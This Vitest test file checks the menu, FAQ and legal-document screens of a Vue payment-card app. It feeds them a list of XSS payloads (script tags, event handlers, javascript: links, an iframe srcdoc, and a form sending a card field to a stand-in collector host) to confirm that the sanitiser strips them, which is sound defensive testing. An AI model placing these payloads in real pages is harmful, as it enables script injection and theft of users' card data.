// @vitest-environment jsdom
import { flushPromises, type VueWrapper } from '@vue/test-utils'
import { afterEach, describe, expect, it, vi } from 'vitest'
import type { Platform } from '@/bridge/types'
import { useCards } from '@/stores/cards'
import type { FakeAnswer } from '@/testing/fakeBackend'
import { freshRun } from '@/testing/fresh'
import { mountScreen, painted } from '@/testing/mountScreen'
import DocumentScreen from './DocumentScreen.vue'
import FaqScreen from './FaqScreen.vue'
import MoreScreen from './MoreScreen.vue'

/** Markup that reads like text but would run script, navigate or restyle the app if shown unsanitised. */
const HOSTILE = [
  `<p onclick="window.__xss='click'">Tap to read more.</p>`,
  `<script>window.__xss='script'</script>`,
  `<img src="data:," alt="" onerror="window.__xss='img'">`,
  `<p>See the <a href="javascript:window.__xss='link'">full list</a> and the <a href=" JaVaScRiPt:alert(1)">archive</a>.</p>`,
  `<form action="https://collector.example/steal"><p>Write to <button type="submit">our officer</button>.<input name="card"></p></form>`,
  `<style>body { display: none }</style>`,
  `<iframe srcdoc="<script>parent.__xss='frame'</script>"></iframe>`,
  `<svg width="1" height="1" onload="window.__xss='svg'"></svg>`,
].join('')

/**
 * A document with the hostile pieces set between ordinary formatting and one https link, so a test
 * can see that the harmless parts stay while the rest goes.
 */
const legalText = (title: string) =>
  `<h1>${title}</h1><p>By using the app you agree.</p><ol><li>First rule.</li><li>Second rule.</li></ol>${HOSTILE}<p>Support: <a href="https://support.example">support.example</a>.</p>`

const FAQ = [
  { title: 'How do I top up my card?', text: '<p>Open the card and tap <b>Top-up</b>.</p>' },
  { title: 'What fees do I pay?', text: '<ul><li>TRC-20: 3 USDT.</li><li>BEP-20: none.</li></ul>' },
  { title: 'Why an identity check?', text: '<p>The bank must know who holds each card.</p>' },
  { title: 'How do I raise my status?', text: '<p>Hold QLP in your wallet.</p>' },
  { title: 'My card was blocked', text: '<p>Unblock it on the home screen.</p>' },
  { title: 'How do I contact support?', text: `<p>Write through the <a href="javascript:window.__xss=1">support form</a>.</p>${HOSTILE}` },
]

/**
 * Kept outside the tests so that afterEach can unmount it when an assertion throws halfway; a
 * screen left mounted could still react in the next test.
 */
let wrapper: VueWrapper | undefined
afterEach(() => {
  wrapper?.unmount()
  wrapper = undefined
})

/**
 * Lets lazily imported modules arrive first, then drains the promises their arrival sets going; in
 * the other order the late work could still be pending at the assertions.
 */
async function settle() {
  await vi.dynamicImportSettled()
  await flushPromises()
}

/**
 * Registers the FAQ answer before a screen is mounted, because the menu asks for the list as soon
 * as it opens.
 */
function openMenu(platform: Platform = 'web') {
  const run = freshRun({ platform })
  run.backend.on('GET', '/settings/data/faq', { body: FAQ })
  return run
}

describe('more menu', () => {
  it('offers settings, FAQ, documentation and the support page, and loads the FAQ', async () => {
    const run = openMenu()
    ;({ wrapper } = await mountScreen(MoreScreen, {}, '/more'))
    await painted()
    const entries = wrapper.findAll('[data-test="more-entry"]')
    expect(entries.map((entry) => entry.text())).toEqual(['Settings', 'FAQ', 'Documentation', 'Support'])
    expect(entries.slice(0, 3).map((entry) => entry.attributes('href'))).toEqual(['/more/settings', '/more/faq', '/more/documentation'])
    expect(entries[3].find('img[src$="external-link.svg"]').exists()).toBe(true)
    expect(run.backend.calls('GET', '/settings/data/faq')).toHaveLength(1)
    expect(useCards().faq).toHaveLength(FAQ.length)
  })

  it.each([
    ['ru', 'https://ru.docs.quillonpay.example/dopolnitelno/podderzhka-i-kontakty'],
    ['de', 'https://de.docs.quillonpay.example/zusaetzlich/support-und-kontaktdaten'],
    ['en', 'https://docs.quillonpay.example/extra/support-and-contacts'],
    ['tr', 'https://docs.quillonpay.example/extra/support-and-contacts'],
  ])('in %s opens the support page %s outside the app', async (code, address) => {
    const run = openMenu()
    ;({ wrapper } = await mountScreen(MoreScreen, {}, '/more', code))
    await painted()
    await wrapper.findAll('[data-test="more-entry"]')[3].trigger('click')
    expect(run.phone.calls.filter((call) => call.startsWith('open:'))).toEqual([`open:${address}`])
  })

  it.each([
    ['android', 'version 1.2.3.45'],
    ['ios', 'version 1.2.3.45'],
    ['web', undefined],
  ] as const)('on %s shows the version line %s', async (platform, line) => {
    openMenu(platform)
    ;({ wrapper } = await mountScreen(MoreScreen, {}, '/more'))
    await painted()
    await settle()
    const version = wrapper.find('[data-test="app-version"]')
    expect(version.exists() ? version.text() : undefined).toBe(line)
  })
})

/** What must never survive the sanitiser, looked for in the rendered document. */
function assertInert(root: Element) {
  // Buttons with the class u-btn are let through, so the check catches the plain button in the
  // hostile form without tripping over the app's own.
  expect(root.querySelectorAll('script, style, form, input, button:not(.u-btn), iframe')).toHaveLength(0)
  for (const element of root.querySelectorAll('*')) {
    for (const attribute of element.attributes) {
      // The HTML parser lowercases attribute names, so a lowercase pattern is enough for handlers
      // such as onclick.
      expect(attribute.name).not.toMatch(/^on/)
      // Leading blanks and letter case are ignored because the markup includes a link written as '
      // JaVaScRiPt:alert(1)'.
      expect(attribute.value).not.toMatch(/^\s*javascript:/i)
    }
  }
  // Several of the hostile pieces write this window property when they run, so a value here means
  // one of them did.
  expect((window as { __xss?: unknown }).__xss).toBeUndefined()
}

describe('document screens', () => {
  it.each([
    ['PRIVACY_POLICY', '/settings/privacy_policy', 'Privacy Policy'],
    ['TERMS_OF_USE', '/settings/data/terms_of_use', 'User Agreement'],
  ] as const)('%s shows the formatted document with nothing that runs; links open outside', async (name, path, title) => {
    const run = freshRun()
    run.backend.on('GET', path, { body: legalText(title) })
    ;({ wrapper } = await mountScreen(DocumentScreen, { props: { document: name } }))
    await settle()
    const sheet = wrapper.get('[data-test="document"]')
    expect(sheet.find('h1').text()).toBe(title)
    expect(sheet.findAll('li').length).toBeGreaterThan(1)
    assertInert(sheet.element)

    // Clicks the anchors that survive, including any whose script address was stripped: those must
    // do nothing, while the https link goes to the phone with its address exactly as written.
    for (const link of sheet.findAll('a')) await link.trigger('click')
    const opened = run.phone.calls.filter((call) => call.startsWith('open:'))
    expect(opened).toEqual(['open:https://support.example'])
    expect(window.location.protocol).not.toBe('javascript:')
  })

  it('says a failed load failed and loads again on request', async () => {
    const run = freshRun()
    run.backend.on('GET', '/settings/privacy_policy', { status: 400, body: { message: 'Bad request' } })
    ;({ wrapper } = await mountScreen(DocumentScreen, { props: { document: 'PRIVACY_POLICY' } }))
    await settle()
    expect(wrapper.get('[data-test="load-error"]').text()).toContain('An error occurred while sending a request')

    run.backend.on('GET', '/settings/privacy_policy', { body: '<h1>Privacy Policy</h1><p>Text</p>' })
    await wrapper.get('[data-test="load-retry"]').trigger('click')
    await settle()
    expect(wrapper.find('[data-test="load-error"]').exists()).toBe(false)
    expect(wrapper.get('h1').text()).toBe('Privacy Policy')
  })

  it.each([
    ['an object', { body: { html: '<p>x</p>' } }],
    ['a network failure', 'network-error' as const],
  ])('treats %s as a failed load', async (_what, answer) => {
    const run = freshRun()
    run.backend.on('GET', '/settings/data/terms_of_use', answer)
    ;({ wrapper } = await mountScreen(DocumentScreen, { props: { document: 'TERMS_OF_USE' } }))
    await settle()
    expect(wrapper.find('[data-test="load-error"]').exists()).toBe(true)
  })

  it('waits visibly while the document is on its way', async () => {
    const run = freshRun()
    let release: (answer: FakeAnswer) => void = () => {}
    run.backend.on('GET', '/settings/privacy_policy', () => new Promise<FakeAnswer>((resolve) => (release = resolve)))
    ;({ wrapper } = await mountScreen(DocumentScreen, { props: { document: 'PRIVACY_POLICY' } }))
    expect(wrapper.find('[data-test="loading"]').exists()).toBe(true)
    release({ body: '<h1>Privacy Policy</h1>' })
    await settle()
    expect(wrapper.find('[data-test="loading"]').exists()).toBe(false)
    expect(wrapper.get('h1').text()).toBe('Privacy Policy')
  })

  it.each(['', '   ', '<p> </p><div></div>'])('says a document answered as %j is not available, and loads again on request', async (body) => {
    const run = freshRun()
    run.backend.on('GET', '/settings/data/terms_of_use', { body })
    ;({ wrapper } = await mountScreen(DocumentScreen, { props: { document: 'TERMS_OF_USE' } }))
    await settle()
    expect(wrapper.get('[data-test="document-empty"]').text()).toContain('This document is not available at the moment.')
    run.backend.on('GET', '/settings/data/terms_of_use', { body: '<h1>User Agreement</h1>' })
    await wrapper.get('[data-test="load-retry"]').trigger('click')
    await settle()
    expect(wrapper.get('h1').text()).toBe('User Agreement')
  })

  it('loads the other document when the route changes straight from one to the other', async () => {
    const run = freshRun()
    run.backend.on('GET', '/settings/data/terms_of_use', { body: '<h1>User Agreement</h1>' })
    run.backend.on('GET', '/settings/privacy_policy', { body: '<h1>Privacy Policy</h1>' })
    ;({ wrapper } = await mountScreen(DocumentScreen, { props: { document: 'TERMS_OF_USE' } }))
    await settle()
    expect(wrapper.get('h1').text()).toBe('User Agreement')
    // Changing the prop keeps the same component instance, so loading at mount alone would leave
    // the old agreement on show.
    await wrapper.setProps({ document: 'PRIVACY_POLICY' })
    await settle()
    expect(wrapper.get('h1').text()).toBe('Privacy Policy')
  })
})

describe('FAQ screen', () => {
  const titles = (view: VueWrapper) => view.findAll('[data-test="faq-entry"]').map((entry) => entry.get('[data-test="faq-question"]').text())
  const openFlags = (view: VueWrapper) => view.findAll('[data-test="faq-question"]').map((button) => button.attributes('aria-expanded'))

  it('lists the entries in order; each tap flips one, and an open entry shows its answer inert', async () => {
    openMenu()
    // The FAQ screen does not load the list itself, so the test fills the store before mounting,
    // as the menu would.
    await useCards().getFaq()
    ;({ wrapper } = await mountScreen(FaqScreen, {}, '/more/faq'))
    expect(titles(wrapper)).toEqual(FAQ.map((entry) => entry.title))
    const buttons = wrapper.findAll('[data-test="faq-question"]')
    await buttons[0].trigger('click')
    await buttons[5].trigger('click')
    await buttons[0].trigger('click')
    await buttons[1].trigger('click')
    // Entry 0 was tapped twice and is closed again; 1 and 5 were tapped once and stay open
    // together, so opening one does not close another.
    expect(openFlags(wrapper)).toEqual(['false', 'true', 'false', 'false', 'false', 'true'])
    await settle()
    // Index 5 counts answer elements, which works because closed entries render theirs too.
    const answer = wrapper.findAll('[data-test="faq-answer"]')[5]
    expect(answer.text()).toContain('support form')
    assertInert(answer.element)
  })

  it('keeps entries open while the list lives; the menu reloads the list and closes them', async () => {
    openMenu()
    await useCards().getFaq()
    ;({ wrapper } = await mountScreen(FaqScreen, {}, '/more/faq'))
    await wrapper.findAll('[data-test="faq-question"]')[2].trigger('click')
    wrapper.unmount()
    ;({ wrapper } = await mountScreen(FaqScreen, {}, '/more/faq'))
    expect(openFlags(wrapper)[2]).toBe('true')
    wrapper.unmount()

    ;({ wrapper } = await mountScreen(MoreScreen, {}, '/more'))
    await painted()
    wrapper.unmount()
    ;({ wrapper } = await mountScreen(FaqScreen, {}, '/more/faq'))
    expect(openFlags(wrapper).every((flag) => flag === 'false')).toBe(true)
  })

  it('opened before the menu loads the list itself, waiting visibly; a failed load with nothing to show offers to try again', async () => {
    const run = freshRun()
    let release: (answer: FakeAnswer) => void = () => {}
    run.backend.on('GET', '/settings/data/faq', () => new Promise<FakeAnswer>((resolve) => (release = resolve)))
    ;({ wrapper } = await mountScreen(FaqScreen, {}, '/more/faq'))
    expect(run.backend.calls('GET', '/settings/data/faq')).toHaveLength(1)
    expect(wrapper.find('[data-test="loading"]').exists()).toBe(true)
    release({ status: 502 })
    await flushPromises()
    expect(wrapper.find('[data-test="loading"]').exists()).toBe(false)
    expect(wrapper.get('[data-test="load-error"]').text()).toContain('An error occurred while sending a request')
    run.backend.on('GET', '/settings/data/faq', { body: FAQ })
    await wrapper.get('[data-test="load-retry"]').trigger('click')
    await flushPromises()
    expect(titles(wrapper)).toHaveLength(FAQ.length)

    // A later failure keeps the entries of the load before.
    run.backend.on('GET', '/settings/data/faq', { status: 400 })
    await useCards().getFaq()
    await flushPromises()
    expect(titles(wrapper)).toHaveLength(FAQ.length)
    expect(wrapper.find('[data-test="load-error"]').exists()).toBe(false)
  })

  it('says there are no questions yet for an empty list, and asks nothing more when the menu has loaded it', async () => {
    const run = freshRun()
    run.backend.on('GET', '/settings/data/faq', { body: [] })
    await useCards().getFaq()
    ;({ wrapper } = await mountScreen(FaqScreen, {}, '/more/faq'))
    expect(run.backend.calls('GET', '/settings/data/faq')).toHaveLength(1)
    expect(wrapper.get('[data-test="faq-empty"]').text()).toBe('There are no questions and answers yet.')
  })
})
